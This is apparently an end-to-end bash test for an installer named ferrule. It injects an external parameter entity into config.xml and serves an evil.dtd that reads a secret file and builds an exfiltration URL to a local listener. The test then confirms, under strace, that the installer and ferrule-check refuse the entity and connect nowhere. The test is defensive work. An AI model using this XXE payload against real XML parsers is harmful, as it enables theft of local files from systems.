#!/usr/bin/env bash
# A config.xml that tries to send a local file's text to a server: a parameter entity loads a DTD
# from a listener on 127.0.0.1, and that DTD builds a URL from the file's text. The installer
# shows the Error box before any wizard, prints config.xml:LINE:COLUMN: with the refusal, exits
# with 255, connects nowhere and opens no file outside the medium (strace records every open and
# connect of it); ferrule-check prints the same line as an error, exits with 2, and connects
# nowhere and opens nothing outside either.
source "$(dirname "$0")/lib.sh"
e2e_begin
command -v strace >/dev/null || e2e_fail "missing tools; install: apt-get install strace"
strace -qq -o /dev/null true 2>/dev/null || e2e_skip "strace cannot trace processes here"

outside="$E2E_ROOT/outside"
mkdir -p "$outside"
secret="$outside/secret"
echo "ferrule-secret-e2e-5c1d" >"$secret"
chmod -R a+rX "$outside"

connections="$E2E_ROOT/connections.log"
: >"$connections"
/usr/bin/python3 "$FERRULE_SOURCE_DIR/tests/e2e/recording_listener.py" --parent $$ \
    --port-file "$E2E_ROOT/port" --log "$connections" --serve "/evil.dtd=$E2E_ROOT/evil.dtd" \
    2>"$E2E_ROOT/listener.err" &
listener=$!
e2e_poll "$E2E_TIMEOUT" test -s "$E2E_ROOT/port" ||
    e2e_fail "the listener gave no port: $(cat "$E2E_ROOT/listener.err")"
port=$(cat "$E2E_ROOT/port")
cat >"$E2E_ROOT/evil.dtd" <<EOF
<!ENTITY % secret SYSTEM "file://$secret">
<!ENTITY % build "<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:$port/exfil?d=%secret;'>">
%build;
%send;
EOF

e2e_medium
caption=$(e2e_key_value Caption)
PORT=$port perl -0pi -e 's{<!DOCTYPE config SYSTEM "config.dtd">}{<!DOCTYPE config SYSTEM "config.dtd" [\n<!ENTITY % remote SYSTEM "http://127.0.0.1:$ENV{PORT}/evil.dtd">\n%remote;\n]>} or die "no DOCTYPE\n"' \
    "$E2E_MEDIUM/config.xml" || e2e_fail "cannot put the parameter entity into config.xml"
line=$(grep -n -m1 -F '%remote;' "$E2E_MEDIUM/config.xml" | cut -d: -f1)
refusal="an entity outside the medium is not read: http://127.0.0.1:$port/evil.dtd"

trace="$E2E_ROOT/installer.trace"
E2E_WRAP=(strace -f -qq -e trace=open,openat,connect -o "$trace")
e2e_start_installer
E2E_WRAP=()
e2e_wait_window Error
e2e_focus
e2e_ui_wait --window Error --role label --name $'Problem encountered loading config.xml\nApplication will now exit.' \
    --print name
e2e_window_gone "$caption" || e2e_fail "the wizard opened beside the Error box"
e2e_shot error-box
e2e_key Return
e2e_expect_exit 255
e2e_assert_grep "^config\.xml:$line:[0-9]+: $refusal\$" "$E2E_ERR" "stderr names the refusal at the parameter entity"
e2e_assert_eq "" "$(cat "$connections")" "connections the installer made to the listener"
# Sockets of other families (the display, the session bus) are no concern here.
if grep -E 'connect\(.*AF_INET' "$trace"; then
    e2e_fail "the installer connected to the network"
fi
if grep -F "$outside" "$trace"; then
    e2e_fail "the installer opened a file outside the medium"
fi
e2e_assert_grep 'open.*config\.xml"' "$trace" "the trace holds the opening of config.xml"
e2e_assert_nothing_installed

status=0
checked=$(cd "$E2E_MEDIUM" &&
    strace -f -qq -e trace=open,openat,connect -o "$E2E_ROOT/check.trace" "$FERRULE_BINARY_DIR/ferrule-check") ||
    status=$?
e2e_assert_eq 2 "$status" "ferrule-check's exit status"
reported=$(grep -m1 '^config\.xml:' "$E2E_ERR")
grep -qxF -- "${reported/: /: error: }" <<<"$checked" ||
    e2e_fail "ferrule-check does not print '${reported/: /: error: }': $checked"
[[ $checked != *ferrule-secret* ]] || e2e_fail "ferrule-check printed the secret: $checked"
e2e_assert_eq "" "$(cat "$connections")" "connections ferrule-check made to the listener"
if grep -E 'connect\(.*AF_INET' "$E2E_ROOT/check.trace" || grep -F "$outside" "$E2E_ROOT/check.trace"; then
    e2e_fail "ferrule-check connected to the network or opened a file outside the medium"
fi

kill "$listener" 2>/dev/null || true
wait "$listener" 2>/dev/null || true
e2e_pass
